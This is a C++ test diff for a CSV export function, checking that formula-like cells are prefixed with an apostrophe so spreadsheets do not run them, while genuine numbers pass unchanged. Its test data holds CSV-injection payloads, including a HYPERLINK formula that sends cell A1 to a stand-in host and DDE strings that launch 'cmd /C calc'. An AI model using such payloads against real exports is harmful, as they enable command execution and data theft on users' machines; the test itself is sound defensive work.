@@ -471,6 +471,89 @@ TEST_F(BackupTest, ExportWritesBomQuotingAndOneRecordPerRow) {
   EXPECT_EQ(read_bytes(exports() / "empty.csv"), "\xEF\xBB\xBF\"\"\n");
 }
 
+// Fields of a CSV text as a spreadsheet reads them (quotes undone).
+std::vector<std::vector<std::string>> read_csv(std::string_view text) {
+  std::vector<std::vector<std::string>> records;
+  std::vector<std::string> record;
+  std::string field;
+  bool quoted = false;
+  for (size_t i = 0; i < text.size(); ++i) {
+    char ch = text[i];
+    if (quoted) {
+      if (ch != '"') {
+        field += ch;
+      } else if (i + 1 < text.size() && text[i + 1] == '"') {
+        field += '"';
+        ++i;
+      } else {
+        quoted = false;
+      }
+    } else if (ch == '"') {
+      quoted = true;
+    } else if (ch == ',') {
+      record.push_back(std::move(field));
+      field.clear();
+    } else if (ch == '\n') {
+      record.push_back(std::move(field));
+      field.clear();
+      records.push_back(std::move(record));
+      record.clear();
+    } else {
+      field += ch;
+    }
+  }
+  return records;
+}
+
+TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
+  // The purchase list as the inventory page sends it, with names an
+  // attacker chose.
+  const std::vector<std::string> headers = {"SKU", "ASIN", "可售", "在途", "日均销量", "建议采购量", "断货风险"};
+  struct Cell {
+    std::string sent;
+    std::string read;
+  };
+  const Cell cells[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
+      {"\t=1+1", "'\t=1+1"},
+      {"\r=1+1", "'\r=1+1"},
+      {"-", "'-"},
+      {"+", "'+"},
+      {"-1e", "'-1e"},
+      {"-12.5", "-12.5"},
+      {"+3", "+3"},
+      {"1e-3", "1e-3"},
+      {"-.5", "-.5"},
+      {"+4.E+2", "+4.E+2"},
+      {"0", "0"},
+      {"SKU-=1", "SKU-=1"},
+      {"", ""},
+  };
+  Json rows = Json::array();
+  for (const auto& c : cells) rows.push_back({c.sent, "B0TEST", "-3", "+2", "1.5", "12", c.sent});
+  const std::string path =
+      ok("export_csv", {{"filename", "采购单_2026-06-05.csv"}, {"headers", headers}, {"rows", rows}});
+
+  const std::string bytes = read_bytes(path);
+  ASSERT_TRUE(bytes.starts_with("\xEF\xBB\xBF"));
+  auto records = read_csv(std::string_view(bytes).substr(3));
+  ASSERT_EQ(records.size(), std::size(cells) + 1);
+  EXPECT_EQ(records[0], headers);
+  for (size_t i = 0; i < std::size(cells); ++i) {
+    const std::string& read = cells[i].read;
+    EXPECT_EQ(records[i + 1], (std::vector<std::string>{read, "B0TEST", "-3", "+2", "1.5", "12", read}))
+        << cells[i].sent;
+  }
+  // Quoting still follows the plain rules: only the field with a comma, a
+  // quote or a line break is quoted.
+  EXPECT_NE(bytes.find("\n'+cmd|' /C calc'!A0,B0TEST,-3,+2,1.5,12,'+cmd|' /C calc'!A0\n"),
+            std::string::npos);
+  EXPECT_NE(bytes.find("\n\"'\r=1+1\",B0TEST"), std::string::npos);
+}
+
 TEST_F(BackupTest, ExportNamesAreReducedAndBadInputWritesNothing) {
   struct Case {
     const char* name;
